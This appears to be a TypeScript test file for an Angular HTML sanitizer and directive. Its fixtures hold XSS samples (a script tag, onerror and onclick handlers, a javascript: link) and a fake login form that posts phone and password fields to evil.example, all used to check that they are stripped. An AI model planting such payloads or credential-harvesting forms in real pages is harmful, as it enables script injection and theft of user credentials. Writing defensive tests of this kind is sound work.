import { TestBed } from '@angular/core/testing';
import { Component } from '@angular/core';
import { NativeService } from '../../native/native.service';
import { cleanHtml, SafeHtmlDirective } from './safe-html.directive';

const ARTICLE = `
  <h3 style="color: rgb(23, 144, 237); text-align: center;">用户协议</h3>
  <p style="text-indent: 2em; line-height: 1.8;">欢迎使用<b>澜屿物联</b>。</p>
  <script>window.__leak = 'script'</script>
  <img src="assets/imgs/none.png" style="display: none" onerror="window.__leak = 'img'">
  <img src="assets/imgs/logo.png" style="width: 64px" alt="logo">
  <a href="javascript:window.__leak = 'link'" onclick="window.__leak = 'click'">点此</a>
  <a href="https://example.com/terms" style="color: red">条款</a>`;

const FORM = `
  <p>领取礼品</p>
  <form action="https://evil.example/collect" method="post">
    <label>手机号 <input name="phone" type="tel"></label>
    <input type="password" name="pwd"><input type="hidden" name="k" value="v">
    <select name="s"><option>一</option></select>
    <textarea name="t">留言</textarea>
    <button type="submit" formaction="https://evil.example/x">提交</button>
  </form>
  <input form="elsewhere" name="stray">`;

const dom = (html: string) => {
  const div = document.createElement('div');
  div.innerHTML = cleanHtml(html);
  return div;
};

describe('cleanHtml', () => {
  it('keeps inline styles, formatting and pictures', () => {
    const div = dom(ARTICLE);
    expect(div.querySelector('h3')?.getAttribute('style')).toBe('color: rgb(23, 144, 237); text-align: center;');
    expect(div.querySelector('p')?.getAttribute('style')).toBe('text-indent: 2em; line-height: 1.8;');
    expect(div.querySelector('b')?.textContent).toBe('澜屿物联');
    expect([...div.querySelectorAll('img')].map((i) => [i.getAttribute('src'), i.getAttribute('style')])).toEqual([
      ['assets/imgs/none.png', 'display: none'],
      ['assets/imgs/logo.png', 'width: 64px'],
    ]);
    expect(div.querySelector('a[href^="https:"]')?.getAttribute('style')).toBe('color: red');
  });

  it('drops scripts, event attributes and script links', () => {
    const html = cleanHtml(ARTICLE);
    expect(html).not.toMatch(/<script|onerror|onclick|javascript:|__leak/i);
    const links = [...dom(ARTICLE).querySelectorAll('a')];
    expect(links.map((a) => a.textContent)).toEqual(['点此', '条款']);
    expect(links[0].hasAttribute('href')).toBe(false);
  });

  it('removes forms and their controls and keeps their text', () => {
    const div = dom(FORM);
    expect(div.querySelector('form, input, select, option, textarea, button, [formaction], [action]')).toBeNull();
    expect(div.textContent!.replace(/\s+/g, ' ').trim()).toBe('领取礼品 手机号 一 留言 提交');
    expect(div.querySelector('label')?.textContent?.trim()).toBe('手机号');
  });

  it('removes style sheets, which would restyle the app outside the markup', () => {
    const html = cleanHtml('<style>ion-header { display: none }</style><p style="color: red">正文</p>');
    expect(html).toBe('<p style="color: red">正文</p>');
  });

  it.each([
    [
      'position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999',
      'position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999',
    ],
    ['color: red;position:FIXED', 'color: red;position: absolute'],
    ['position: sticky; top: 0', 'position: relative; top: 0'],
    ['position: -webkit-sticky; top: 0', 'position: relative; top: 0'],
    ['position: relative; left: 4px', 'position: relative; left: 4px'],
    ['background-position: fixed', 'background-position: fixed'],
    ['margin: 0 auto', 'margin: 0 auto'],
  ])('inline style %j becomes %j', (style, expected) => {
    expect(dom(`<div style="${style}">x</div>`).querySelector('div')!.getAttribute('style')).toBe(expected);
  });

  it.each([[undefined], [null], [42], [{}], ['']])('gives the empty text for %j', (value) => {
    expect(cleanHtml(value)).toBe('');
  });
});

@Component({
  imports: [SafeHtmlDirective],
  template: `<article [appSafeHtml]="html"></article>`,
})
class Host {
  html = ARTICLE;
}

describe('SafeHtmlDirective', () => {
  function setup(html: string) {
    const native = { openUrl: vi.fn().mockResolvedValue(undefined) };
    TestBed.configureTestingModule({ providers: [{ provide: NativeService, useValue: native }] });
    const fixture = TestBed.createComponent(Host);
    fixture.componentInstance.html = html;
    fixture.detectChanges();
    const article = (fixture.nativeElement as HTMLElement).querySelector('article')!;
    /** Clicks the element and tells whether the click was kept from its default (navigating). */
    const click = (el: Element) => !el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    return { fixture, article, native, click };
  }

  it('binds the cleaned markup with its styles and without active content', () => {
    const { article } = setup(ARTICLE);
    expect(article.querySelector('h3')?.getAttribute('style')).toContain('text-align: center');
    expect(article.querySelector('script')).toBeNull();
    expect(article.querySelector('[onerror], [onclick]')).toBeNull();
    expect((window as any).__leak).toBeUndefined();
  });

  it('follows a new text', () => {
    const { fixture, article } = setup('<p>一</p>');
    fixture.componentInstance.html = '<p>二</p><form><input></form>';
    fixture.detectChanges();
    expect(article.innerHTML).toBe('<p>二</p>');
  });

  it('contains positioned content and clips what would leave its box', () => {
    const { article } = setup(ARTICLE);
    expect([article.style.position, article.style.overflow]).toEqual(['relative', 'hidden']);
  });

  it('opens a link through the host, never in the app view', () => {
    const { article, native, click } = setup(
      '<p><a href="https://example.com/terms"><b>条款</b></a> <a href="http://example.com/">官网</a></p>',
    );
    const [terms, site] = [...article.querySelectorAll('a')];
    expect(click(terms.querySelector('b')!)).toBe(true);
    expect(click(site)).toBe(true);
    expect(native.openUrl.mock.calls).toEqual([['https://example.com/terms'], ['http://example.com/']]);
  });

  it.each(['mailto:a@example.com', '/api/user/cancellation', '#top', 'tel:10086'])(
    'a link to %j stays in place and is handed only to the host, which opens http(s) alone',
    (href) => {
      const { article, native, click } = setup(`<a href="${href}">去</a>`);
      expect(click(article.querySelector('a')!)).toBe(true);
      expect(native.openUrl.mock.calls).toEqual([[href]]);
    },
  );

  it('leaves clicks on text alone', () => {
    const { article, native, click } = setup('<p>正文</p>');
    expect(click(article.querySelector('p')!)).toBe(false);
    expect(native.openUrl).not.toHaveBeenCalled();
  });
});
